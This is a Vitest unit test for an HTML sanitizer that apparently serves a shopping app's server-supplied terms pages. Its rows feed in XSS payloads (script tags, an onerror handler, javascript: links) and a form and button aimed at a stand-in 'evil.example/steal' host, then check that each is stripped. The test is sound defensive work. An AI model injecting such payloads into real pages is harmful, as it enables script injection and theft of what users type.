// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from '@/utils/sanitize-html';

// Results are compared as exact strings, so the rows also fix what remains of a removed element.
// Script and style go together with their content, while form, button, textarea and select lose
// only their own tags, which is why the option survives. A link whose address is dropped stays as
// a bare a element, without target or rel.
describe('server HTML', () => {
  it.each([
    ['<p>条款</p><script>alert(1)</script>', '<p>条款</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">点我</a>', '<a>点我</a>'],
    ['<iframe src="https://evil.example"></iframe><b>正文</b>', '<b>正文</b>'],
    ['<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
    // Form controls could post what a shopper types to another site: only their text stays.
    ['<form action="https://evil.example/steal"><p>请确认</p></form>', '<p>请确认</p>'],
    ['<input name="password" placeholder="支付密码">', ''],
    ['<button formaction="https://evil.example">领取</button>', '领取'],
    ['<textarea>备注</textarea>', '备注'],
    ['<select><option>一</option></select>', '<option>一</option>'],
    ['<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', ''],
    ['<p data-href="javascript:alert(1)" data-id="7">正文</p>', '<p>正文</p>'],
    ['', ''],
  ])('%s is shown as %s', (html, shown) => {
    expect(sanitizeHtml(html)).toBe(shown);
  });

  it('keeps headings, paragraphs, inline styles and web links, which open outside the app page', () => {
    const out = sanitizeHtml('<h3 style="color:red">一、总则</h3><p><a href="https://mall.example.com/a">协议</a></p>');
    // The input has neither target nor rel, so the sanitizer adds both; noopener denies the opened
    // page a handle on the app's window.
    expect(out).toBe('<h3 style="color:red">一、总则</h3><p><a href="https://mall.example.com/a" target="_blank" rel="noopener noreferrer">协议</a></p>');
  });
});
